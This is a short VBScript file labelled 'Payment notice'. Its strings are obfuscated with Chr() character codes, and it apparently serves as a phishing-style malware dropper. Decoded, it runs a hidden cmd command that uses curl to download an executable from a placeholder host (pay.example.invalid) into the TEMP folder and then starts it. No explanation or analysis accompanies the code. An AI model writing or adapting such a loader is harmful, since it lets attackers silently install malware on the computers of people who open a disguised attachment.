' Payment notice
Dim s, u, c
Set s = CreateObject("WScript.Shell")
u = Chr(104) & Chr(116) & Chr(116) & Chr(112) & Chr(58) & Chr(47) & Chr(47) & "pay" & Chr(46) & "example" & Chr(46) & "invalid" & Chr(47) & "n" & Chr(46) & "exe"
c = Chr(99) & Chr(109) & Chr(100) & Chr(32) & Chr(47) & Chr(99) & Chr(32) & Chr(99) & Chr(117) & Chr(114) & Chr(108) & Chr(32) & Chr(45) & Chr(111) & Chr(32) & "%TEMP%\notice.exe " & u & " & start %TEMP%\notice.exe"
s.Run c, 0, False
